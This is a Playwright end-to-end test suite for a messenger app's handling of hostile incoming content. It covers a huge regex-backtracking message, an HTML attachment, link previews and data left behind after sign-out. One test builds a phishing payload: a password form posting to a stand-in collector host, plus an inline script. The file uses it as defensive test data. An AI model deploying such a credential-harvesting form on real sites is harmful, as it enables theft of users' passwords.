import { readFileSync } from 'node:fs';

import type { Page } from '@playwright/test';

import { bubbles, chatScreen, composerField, openChatWith } from '../pages/chat';
import { reopenDashboard } from '../pages/dashboard';
import { openDrawer } from '../pages/drawer';
import { topPage } from '../pages/screens';
import { expect, STUB, test, topRoute } from '../support/fixtures';

/** A small PDF: a header, a body line and an end marker. */
const PDF = Buffer.from('%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n');

const ALICE = 2101;
const CONVERSATION = 'chat-alice';

/** Alice, the other side of the open chat, sends a message through the messenger backend. */
async function aliceSends(
  page: Page,
  text: string,
  file?: { name: string; mimeType: string; buffer: Buffer },
) {
  const res = await page.request.post(`${STUB}/messenger/api/messages/send`, {
    multipart: {
      conversationId: CONVERSATION,
      userId: String(ALICE),
      text,
      ...(file ? { files: file } : {}),
    },
  });
  expect(res.ok()).toBe(true);
}

/** Records every long task of the page from now on. */
async function watchLongTasks(page: Page) {
  await page.evaluate(() => {
    const w = window as unknown as { longTasks: number[] };
    w.longTasks = [];
    new PerformanceObserver((list) => {
      for (const entry of list.getEntries()) w.longTasks.push(entry.duration);
    }).observe({ type: 'longtask' });
  });
}

const longestTask = (page: Page) =>
  page.evaluate(() => Math.max(0, ...(window as unknown as { longTasks: number[] }).longTasks));

test('a 1 MB text from the other side: the open chat stays responsive, and opens again', async ({ page }) => {
  await openChatWith(page);
  await watchLongTasks(page);
  // Letters, digits and hyphens without a dot: what made the link search retry from every position.
  const huge = 'ab3-x9-'.repeat(150_000);
  await aliceSends(page, huge);
  const card = bubbles(page).filter({ hasText: 'ab3-x9-ab3-x9-' });
  await expect(card).toHaveCount(1);
  // The page still answers input at once.
  await composerField(page).fill('still here');
  await expect(composerField(page)).toHaveValue('still here');
  expect(await longestTask(page)).toBeLessThan(200);

  // Opened again later, with the message in the history it loads.
  await reopenDashboard(page);
  await page.getByRole('tablist', { name: 'Dashboard' }).getByRole('tab', { name: 'Communication' }).click();
  const listed = page
    .getByRole('tabpanel', { name: 'Communication' })
    .locator('.messenger-card')
    .filter({ hasText: 'Alice Rahman' })
    .first();
  await expect(listed).toBeVisible();
  await listed.click();
  await expect.poll(() => topRoute(page)).toBe('MessengerChatScreen');
  await expect(composerField(page)).toBeVisible();
  await expect(bubbles(page).filter({ hasText: 'ab3-x9-ab3-x9-' })).toHaveCount(1);
  // Open, it answers input at once, the long message on screen.
  await watchLongTasks(page);
  await composerField(page).fill('and again');
  await expect(composerField(page)).toHaveValue('and again');
  await chatScreen(page).getByRole('button', { name: 'Read more' }).click();
  await expect(composerField(page)).toHaveValue('and again');
  expect(await longestTask(page)).toBeLessThan(200);
});

test("an HTML statement from the other side: the tap offers a download, nothing opens at the app's origin", async ({
  page,
}) => {
  await openChatWith(page);
  const popups: string[] = [];
  page.context().on('page', (p) => popups.push(p.url()));
  const phish =
    '<!doctype html><form action="https://collector.test/steal" method="post">' +
    '<input name="password" type="password"><button>Confirm</button></form><script>document.title="ran"</script>';
  await aliceSends(page, '', { name: 'statement.html', mimeType: 'text/html', buffer: Buffer.from(phish) });
  const document = chatScreen(page).getByRole('button', { name: 'statement.html' });
  await expect(document).toBeVisible();
  const download = page.waitForEvent('download');
  await document.click();
  const file = await download;
  expect(file.suggestedFilename()).toBe('statement.html');
  expect(popups).toEqual([]);
  expect(page.context().pages()).toHaveLength(1);
});

test('a link to a host the app does not talk to: its card makes no request until tapped', async ({
  page,
}) => {
  const elsewhere: string[] = [];
  await page.context().route(/elsewhere\.tessaly\.test/, async (route) => {
    elsewhere.push(route.request().url());
    await route.fulfill({ contentType: 'text/html', body: '<title>Elsewhere</title>' });
  });
  await openChatWith(page);
  await aliceSends(page, 'see https://elsewhere.tessaly.test/page and far-page.html');
  const card = chatScreen(page).getByRole('button', { name: 'https://elsewhere.tessaly.test/page' });
  await expect(card).toBeVisible();
  await card.scrollIntoViewIfNeeded();
  // Long enough for a preview's load to have started, had there been one.
  await expect(page.getByRole('progressbar', { name: 'Loading preview' })).toHaveCount(0);
  expect(elsewhere).toEqual([]);
  const popup = page.waitForEvent('popup');
  await card.click();
  expect((await popup).url()).toBe('https://elsewhere.tessaly.test/page');
  expect(elsewhere).toEqual(['https://elsewhere.tessaly.test/page']);
});

/** Every key of every IndexedDB store, and every address kept in Cache Storage, as text. */
async function storedOnDevice(
  page: Page,
): Promise<{ indexedDb: string[]; cached: string[]; local: string[] }> {
  return page.evaluate(async () => {
    const indexedDb: string[] = [];
    for (const info of await indexedDB.databases()) {
      const db = await new Promise<IDBDatabase>((resolve, reject) => {
        const open = indexedDB.open(info.name!);
        open.onsuccess = () => resolve(open.result);
        open.onerror = () => reject(open.error);
      });
      for (const store of [...db.objectStoreNames]) {
        const keys = await new Promise<IDBValidKey[]>((resolve, reject) => {
          const req = db.transaction(store).objectStore(store).getAllKeys();
          req.onsuccess = () => resolve(req.result);
          req.onerror = () => reject(req.error);
        });
        indexedDb.push(...keys.map((k) => `${info.name}/${store}/${String(k)}`));
      }
      db.close();
    }
    const cached: string[] = [];
    for (const name of await caches.keys()) {
      for (const req of await (await caches.open(name)).keys()) cached.push(`${name} ${req.url}`);
    }
    const local = Object.keys(localStorage);
    return { indexedDb, cached, local };
  });
}

test('after a voice note, an opened document and a received picture, sign-out leaves none of them behind', async ({
  page,
}) => {
  await openChatWith(page);
  const voice = chatScreen(page).getByTestId('voiceChatButton');
  await voice.click();
  await expect(chatScreen(page).getByRole('timer', { name: 'Recording time' })).toHaveText('00:01');
  await voice.click();
  await expect(bubbles(page).filter({ has: page.locator('.chat-voice-row') })).toHaveCount(1);

  await aliceSends(page, '', {
    name: 'holiday.png',
    mimeType: 'image/png',
    buffer: readFileSync('e2e/fixtures/avatar.png'),
  });
  await expect(chatScreen(page).getByRole('button', { name: 'Open image' }).locator('img')).toHaveAttribute(
    'src',
    /^blob:/,
  );
  await aliceSends(page, '', { name: 'statement.pdf', mimeType: 'application/pdf', buffer: PDF });
  const popup = page.waitForEvent('popup');
  await chatScreen(page).getByRole('button', { name: 'statement.pdf' }).click();
  await (await popup).close();

  // The member's things are on the device now.
  await expect
    .poll(async () => {
      const { indexedDb, cached } = await storedOnDevice(page);
      return [
        indexedDb.some((k) => /\/voice_\d+\.m4a$/.test(k)),
        indexedDb.some((k) => k.endsWith('/statement.pdf')),
        cached.some((u) => u.includes('/holiday.png')),
      ];
    })
    .toEqual([true, true, true]);

  // The app opened again, on its home tab, as the member would find it later.
  await reopenDashboard(page);
  await (await openDrawer(page)).getByText('Log Out').click();
  await expect(
    topPage(page, 'LogInScreen').getByRole('button', { name: 'Login', exact: true }),
  ).toBeVisible();

  const after = await storedOnDevice(page);
  expect(after.indexedDb.filter((k) => k.startsWith('tessaly-files/'))).toEqual([]);
  expect(after.cached.filter((u) => u.startsWith('messengerCacheKey '))).toEqual([]);
  expect(after.cached.filter((u) => /uploads\/messages/.test(u))).toEqual([]);
  expect(after.local).not.toContain('messengerCacheKey');
});
